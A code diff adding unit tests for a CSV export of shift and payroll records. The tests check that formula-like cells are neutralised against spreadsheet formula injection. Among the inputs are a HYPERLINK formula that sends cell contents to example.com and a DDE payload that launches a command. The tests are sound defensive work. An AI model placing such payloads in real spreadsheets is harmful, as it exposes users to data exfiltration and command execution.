@@ -56,6 +56,23 @@ describe('the cell of a column', () => {
     ['hourly_wage', 1100, '1100'],
     ['recess', null, ''],
     ['start_time', '', ''],
+    // A text a spreadsheet would run as a formula is kept as text; numbers stay numbers.
+    ['memo', '=1+2', "'=1+2"],
+    ['memo', '=HYPERLINK("http://example.com/?"&A1,"click")', '\'=HYPERLINK("http://example.com/?"&A1,"click")'],
+    ['memo', '+81 90', "'+81 90"],
+    ['memo', '-2+3', "'-2+3"],
+    ['memo', '@SUM(A1:A2)', "'@SUM(A1:A2)"],
+    ['memo', '\t=1+2', "'\t=1+2"],
+    ['memo', '\r=1+2', "'\r=1+2"],
+    ['memo', '\n=1+2', ' =1+2'],
+    ['memo', 'a=1+2', 'a=1+2'],
+    ['memo', '賞与/=1+2', '賞与/=1+2'],
+    ['employment', '=cmd|\' /C calc\'!A0', "'=cmd|' /C calc'!A0"],
+    ['employment', '-駅前店', "'-駅前店"],
+    ['adjustments', -500, '-500'],
+    ['adjustments', '-500', '-500'],
+    ['adjustments2', '-12.5', '-12.5'],
+    ['hourly_wage', '+5', "'+5"],
   ])('%s = %j gives %j', (key, value, expected) => {
     expect(cellText({ [key]: value }, key)).toBe(expected);
   });
@@ -167,6 +184,17 @@ describe('the file text', () => {
     expect(rows[1][col('memo')]).toBe('a,b');
     expect(rows[2].every((c) => c === '')).toBe(true);
     expect(rows[3][col('day_of_month')]).toBe('5');
+  });
+
+  it('holds no cell a spreadsheet would run: a formula memo or workplace name starts with "\'", a negative adjustment stays a number', () => {
+    const formula = '=HYPERLINK("http://example.com/?"&A1,"click")';
+    const payment = { p_key: 'w1', year: 2026, month: 11, day_of_month: 4, payment_amount: '-3000', payment_type: '9', payment_memo: '=1+2' };
+    const text = csvFileText(tableLines(shareRows([shift(3, { memo: formula, employment: '@駅前店', adjustments: -500 })], [payment]), 'NO'));
+    const rows = parse(text.slice(1)) as string[][];
+    expect([rows[1][col('memo')], rows[1][col('employment')], rows[1][col('adjustments')]]).toEqual([`'${formula}`, "'@駅前店", '-500']);
+    expect([rows[2][col('memo')], rows[2][col('adjustments2')]]).toEqual(['その他/=1+2', '-3000']);
+    const cells = rows.slice(1).flat();
+    expect(cells.filter((c) => /^[=+\-@\t\r]/.test(c) && !/^-\d+$/.test(c))).toEqual([]);
   });
 });
 
